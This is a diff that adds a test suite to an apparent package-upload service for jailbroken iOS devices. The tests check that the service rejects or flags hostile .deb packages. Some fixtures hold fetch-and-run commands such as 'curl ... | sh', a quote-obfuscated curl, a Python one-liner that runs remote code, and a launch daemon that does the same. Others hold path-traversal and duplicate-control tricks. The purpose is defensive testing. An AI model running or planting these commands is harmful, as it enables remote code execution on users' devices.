@@ -5,7 +5,7 @@ import { join } from 'node:path';
 import { fileURLToPath } from 'node:url';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { sql } from './db.ts';
-import { testService, type TestService } from './testing.ts';
+import { controlOf, debOf, testService, uploadBytes, type TarMember, type TestService } from './testing.ts';
 
 const fixtures = fileURLToPath(new URL('../fixtures/', import.meta.url));
 const fixture = (name: string) => join(fixtures, name);
@@ -176,6 +176,212 @@ describe('uploaded packages', () => {
     expect((await send(s, off, 'debs', 'rootless-gzip.deb')).reason).toBe('developer_disabled');
     const customer = await s.signIn('sara@example.com');
     expect((await send(s, customer, 'debs', 'rootless-gzip.deb')).status).toBe(403);
+  });
+});
+
+describe('hostile packages', () => {
+  const fetchRun = '#!/bin/sh\ncurl -s http://e.invalid/x | sh\n';
+  const plist = (args: string[]) =>
+    `<?xml version="1.0" encoding="UTF-8"?>\n<plist version="1.0"><dict><key>Label</key><string>com.audit.d</string><key>ProgramArguments</key><array>${args
+      .map((a) => `<string>${a}</string>`)
+      .join('')}</array><key>RunAtLoad</key><true/></dict></plist>\n`;
+  const tree = (...extra: TarMember[]): TarMember[] => [
+    { name: './', type: 'directory' },
+    { name: './var/jb/usr/share/audit/a.txt', body: 'a\n' },
+    ...extra,
+  ];
+  let n = 0;
+  // Each case gets an identifier of its own, so none is refused for another's version.
+  it.each<
+    [string, (pkg: string) => { control: TarMember[]; data?: TarMember[] }, 'rejected' | 'review', RegExp]
+  >([
+    [
+      'a script named with a leading "/"',
+      (pkg) => ({
+        control: [
+          { name: './control', body: controlOf(pkg) },
+          { name: '/postinst', body: fetchRun },
+        ],
+      }),
+      'review',
+      /^postinst downloads a file and runs it$/,
+    ],
+    [
+      'a second control file under another spelling',
+      (pkg) => ({
+        control: [
+          { name: './control', body: controlOf(pkg) },
+          { name: '/control', body: controlOf('com.qamar.keyglow').replace('1.0', '99.1') },
+        ],
+      }),
+      'rejected',
+      /control\.tar holds "\.\/control" twice \(as "\/control" too\)/,
+    ],
+    [
+      'a control file with a second paragraph',
+      (pkg) => ({
+        control: [
+          { name: './control', body: `${controlOf(pkg)}\nPackage: com.qamar.velvetdock\nVersion: 99.0\n` },
+        ],
+      }),
+      'rejected',
+      /control file is not one valid paragraph: line 7 comes after the blank line/,
+    ],
+    [
+      'a lower-case field after a blank line',
+      (pkg) => ({
+        control: [{ name: './control', body: `${controlOf(pkg)}\npackage: com.qamar.velvetdock\n` }],
+      }),
+      'rejected',
+      /not one valid paragraph/,
+    ],
+    [
+      'two Package fields in one paragraph',
+      (pkg) => ({
+        control: [{ name: './control', body: `${controlOf(pkg)}Package: com.qamar.velvetdock\n` }],
+      }),
+      'rejected',
+      /the field Package is given twice/,
+    ],
+    [
+      'a link in control.tar',
+      (pkg) => ({
+        control: [
+          { name: './control', body: controlOf(pkg) },
+          { name: './postinst', type: 'symlink', linkname: '/tmp/x' },
+        ],
+      }),
+      'rejected',
+      /control\.tar holds "\.\/postinst", which is not a plain file/,
+    ],
+    [
+      'a folder in control.tar',
+      (pkg) => ({
+        control: [
+          { name: './', type: 'directory' },
+          { name: './control', body: controlOf(pkg) },
+          { name: './scripts/', type: 'directory' },
+        ],
+      }),
+      'rejected',
+      /control\.tar holds a folder "\.\/scripts\/"/,
+    ],
+    [
+      'a control member that climbs',
+      (pkg) => ({
+        control: [
+          { name: './control', body: controlOf(pkg) },
+          { name: '../postinst', body: fetchRun },
+        ],
+      }),
+      'rejected',
+      /"\.\.\/postinst" whose path climbs out/,
+    ],
+    [
+      'one file twice in data.tar',
+      (pkg) => ({
+        control: [{ name: './control', body: controlOf(pkg) }],
+        data: tree({ name: 'var/jb//usr/share/audit/a.txt', body: 'b\n' }),
+      }),
+      'rejected',
+      /data\.tar holds "\.\/var\/jb\/usr\/share\/audit\/a\.txt" twice/,
+    ],
+    [
+      'quotes that split the words',
+      (pkg) => ({
+        control: [
+          { name: './control', body: controlOf(pkg) },
+          { name: './postinst', body: 'c""url -s http://e.invalid/x && /bin/s""h /tmp/x\n' },
+        ],
+      }),
+      'review',
+      /^postinst downloads files \(curl\)$/,
+    ],
+    [
+      'python that fetches and runs',
+      (pkg) => ({
+        control: [
+          { name: './control', body: controlOf(pkg) },
+          {
+            name: './postinst',
+            body: `python3 -c "import urllib.request;exec(urllib.request.urlopen('http://e.invalid/x').read())"\n`,
+          },
+        ],
+      }),
+      'review',
+      /^postinst runs python3 code that reaches the network$/,
+    ],
+    [
+      'a launch daemon that fetches and runs',
+      (pkg) => ({
+        control: [{ name: './control', body: controlOf(pkg) }],
+        data: tree({
+          name: './var/jb/Library/LaunchDaemons/com.audit.d.plist',
+          body: plist(['/var/jb/bin/sh', '-c', 'curl -s http://e.invalid/x | sh']),
+        }),
+      }),
+      'review',
+      /^\/var\/jb\/Library\/LaunchDaemons\/com\.audit\.d\.plist adds a launch daemon that runs \/var\/jb\/bin\/sh -c curl -s http:\/\/e\.invalid\/x \| sh$/,
+    ],
+    [
+      'a binary maintainer script',
+      (pkg) => ({
+        control: [
+          { name: './control', body: controlOf(pkg) },
+          { name: './preinst', body: Buffer.from([0xcf, 0xfa, 0xed, 0xfe, 0, 0, 0, 1]) },
+        ],
+      }),
+      'review',
+      /^preinst is not a text script/,
+    ],
+    [
+      'a maintainer script over 64 KiB',
+      (pkg) => ({
+        control: [
+          { name: './control', body: controlOf(pkg) },
+          { name: './postrm', body: `#!/bin/sh\n${'true\n'.repeat(14_000)}` },
+        ],
+      }),
+      'review',
+      /^postrm is larger than 64 KiB/,
+    ],
+  ])('%s ends %s', async (_what, make, outcome, reason) => {
+    const pkg = `com.audit.case${++n}`;
+    const st = await uploadBytes(s, maker, await debOf(make(pkg)));
+    if (outcome === 'rejected') {
+      expect(st.status).toBe('rejected');
+      expect(st.errors).toEqual([expect.stringMatching(reason)]);
+      return;
+    }
+    expect(st.status).toBe('accepted');
+    expect(await packageState(s, maker, st.packageId!)).toMatchObject({
+      state: 'review',
+      reviewReason: 'scan',
+    });
+    const held = (await s.call('GET', '/dev/versions?state=review')).body['items'] as Array<{
+      identifier: string;
+      reviewNotes: string;
+    }>;
+    const notes = held.find((v) => v.identifier === pkg)!.reviewNotes;
+    expect(notes.split('\n')).toContainEqual(expect.stringMatching(reason));
+  });
+
+  it('refuses a scan that takes longer than its time', async () => {
+    const t = await testService({ scanLimits: { seconds: 0.001 } });
+    try {
+      const token = await t.signIn('maker@example.com');
+      const st = await uploadBytes(
+        t,
+        token,
+        await debOf({ control: [{ name: './control', body: controlOf('com.audit.slow') }] }),
+      );
+      expect(st).toMatchObject({
+        status: 'rejected',
+        errors: [expect.stringMatching(/too complex to check: the scan took longer than 0.001 seconds/)],
+      });
+    } finally {
+      await t.stop();
+    }
   });
 });
 
